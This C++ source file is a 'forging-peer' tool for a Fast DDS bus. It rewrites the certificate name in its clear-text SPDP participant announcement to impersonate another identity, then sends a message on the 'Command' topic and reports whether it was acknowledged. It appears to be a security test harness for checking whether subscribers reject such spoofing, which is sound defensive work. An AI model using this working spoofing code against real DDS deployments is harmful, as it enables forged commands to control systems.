// A plain Fast DDS peer that lies in its announcement, as an attacker holding one identity of the
// bus would: its participant announcement (SPDP, always sent in the clear) has the certificate
// name of its identity token rewritten on the way out, while the handshake goes on with its own
// certificate. It sends one message on Command and says what became of it.
//
//   forging-peer --profile FILE --domain N --name NAME [--claim FROM=TO]
//                [--match-timeout SECONDS] --source S --dest D --hex BYTES
//
// --claim rewrites "CN=FROM" into "CN=TO" (names of one length, so that nothing else moves).
// It prints "matched", then "acknowledged" once the message was; exits 0 when it was, 1 when no
// subscriber matched or it was not acknowledged, 2 on bad use.

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstring>
#include <map>
#include <string>
#include <thread>
#include <vector>

#include "BusMessageType.hpp"
#include "FastDds.hpp"
#include "WireFormat.hpp"

namespace {

namespace dds = korvan::dds;
namespace fdds = eprosima::fastdds::dds;
namespace rtps = korvan::dds::rtps;
using rtps::ChainingTransportDescriptor;
using rtps::octet;
using rtps::TransportInterface;

struct Forgery {
    std::string from;  // "CN=..." as the certificate has it
    std::string to;
};

// A datagram that carries the participant announcement: a DATA of the SPDP writer.
bool announces_participant(const octet* buffer, std::uint32_t size) {
    static const octet spdp_writer[] = {0x00, 0x01, 0x00, 0xc2};
    return size > 20 && std::memcmp(buffer, "RTPS", 4) == 0 &&
           std::search(buffer + 20, buffer + size, std::begin(spdp_writer),
                       std::end(spdp_writer)) != buffer + size;
}

void replace_all(std::vector<octet>& bytes, const std::string& from, const std::string& to) {
    if (from.empty()) {
        return;
    }
    for (auto at = std::search(bytes.begin(), bytes.end(), from.begin(), from.end());
         at != bytes.end();
         at = std::search(at + from.size(), bytes.end(), from.begin(), from.end())) {
        std::copy(to.begin(), to.end(), at);
    }
}

class ForgingTransport : public dds::RewritingLayer {
  public:
    ForgingTransport(const ChainingTransportDescriptor& descriptor, Forgery forgery)
        : RewritingLayer(descriptor), forgery_(std::move(forgery)) {}

  private:
    void rewrite(std::vector<octet>& datagram) override {
        if (announces_participant(datagram.data(), static_cast<std::uint32_t>(datagram.size()))) {
            replace_all(datagram, forgery_.from, forgery_.to);
        }
    }

    const Forgery forgery_;
};

struct ForgingDescriptor : ChainingTransportDescriptor {
    explicit ForgingDescriptor(Forgery forgery)
        : ChainingTransportDescriptor(std::make_shared<rtps::UDPv4TransportDescriptor>()),
          forgery_(std::move(forgery)) {}
    TransportInterface* create_transport() const override {
        return new ForgingTransport(*this, forgery_);
    }
    Forgery forgery_;
};

struct Matched : fdds::DataWriterListener {
    std::atomic<int> readers{0};
    void on_publication_matched(fdds::DataWriter*,
                                const fdds::PublicationMatchedStatus& status) override {
        readers = status.current_count;
    }
};

std::vector<std::uint8_t> bytes_of(const std::string& hex) {
    std::vector<std::uint8_t> bytes;
    for (std::size_t i = 0; i + 1 < hex.size(); i += 2) {
        bytes.push_back(static_cast<std::uint8_t>(std::stoi(hex.substr(i, 2), nullptr, 16)));
    }
    return bytes;
}

int run(const std::map<std::string, std::string>& options) {
    auto option = [&](const std::string& name) {
        const auto found = options.find(name);
        return found == options.end() ? std::string() : found->second;
    };
    auto& factory = *fdds::DomainParticipantFactory::get_instance();
    if (!option("profile").empty() &&
        factory.load_XML_profiles_file(option("profile")) != dds::kOk) {
        std::puts("cannot load the profile");
        return 2;
    }
    // Marks the files as read, so that the defaults below are the profile's.
    factory.load_profiles();
    fdds::DomainParticipantQos qos = factory.get_default_participant_qos();
    qos.name(option("name"));
    Forgery forgery;
    const std::string claim = option("claim");
    if (const auto equals = claim.find('='); equals != std::string::npos) {
        forgery.from = "CN=" + claim.substr(0, equals);
        forgery.to = "CN=" + claim.substr(equals + 1);
        if (forgery.from.size() != forgery.to.size()) {
            std::puts("--claim wants two names of one length");
            return 2;
        }
    }
    qos.transport().use_builtin_transports = false;
    qos.transport().user_transports = {std::make_shared<ForgingDescriptor>(forgery)};

    fdds::DomainParticipant* participant = factory.create_participant(
        static_cast<fdds::DomainId_t>(std::stoul(option("domain"))), qos);
    if (participant == nullptr) {
        std::puts("cannot create the participant");
        return 2;
    }
    fdds::TypeSupport type(new korvan::BusMessageType());
    type.register_type(participant);
    fdds::Topic* topic = participant->create_topic("Command", korvan::BusMessageType::kTypeName,
                                                   participant->get_default_topic_qos());
    fdds::Publisher* publisher =
        participant->create_publisher(participant->get_default_publisher_qos());
    fdds::DataWriterQos writer_qos = publisher->get_default_datawriter_qos();
    writer_qos.reliability().kind = fdds::RELIABLE_RELIABILITY_QOS;
    writer_qos.durability().kind = fdds::VOLATILE_DURABILITY_QOS;
    Matched matched;
    fdds::DataWriter* writer = topic == nullptr || publisher == nullptr
                                   ? nullptr
                                   : publisher->create_datawriter(topic, writer_qos, &matched);
    int status = 1;
    if (writer == nullptr) {
        std::puts("cannot create the writer on Command");
        status = 2;
    } else {
        const int patience =
            option("match-timeout").empty() ? 20 : std::stoi(option("match-timeout"));
        const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(patience);
        while (matched.readers == 0 && std::chrono::steady_clock::now() < until) {
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        }
        if (matched.readers == 0) {
            std::puts("no subscriber matched");
        } else {
            std::puts("matched");
            std::fflush(stdout);
            const std::string source = option("source");
            const std::string dest = option("dest");
            const auto data = bytes_of(option("hex"));
            korvan::wire::MessageView message{source, dest,        "forged",   "",
                                              "",     data.data(), data.size()};
            writer->write(&message);
            if (writer->wait_for_acknowledgments(dds::Duration(20, 0)) == dds::kOk) {
                std::puts("acknowledged");
                status = 0;
            } else {
                std::puts("not acknowledged");
            }
        }
    }
    std::fflush(stdout);
    participant->delete_contained_entities();
    factory.delete_participant(participant);
    return status;
}

}  // namespace

int main(int argc, char** argv) {
    std::map<std::string, std::string> options;
    for (int i = 1; i + 1 < argc; i += 2) {
        const std::string flag = argv[i];
        if (flag.rfind("--", 0) != 0) {
            std::puts(
                "usage: forging-peer --profile FILE --domain N --name NAME [--claim FROM=TO] "
                "[--match-timeout SECONDS] --source S --dest D --hex BYTES");
            return 2;
        }
        options[flag.substr(2)] = argv[i + 1];
    }
    return run(options);
}
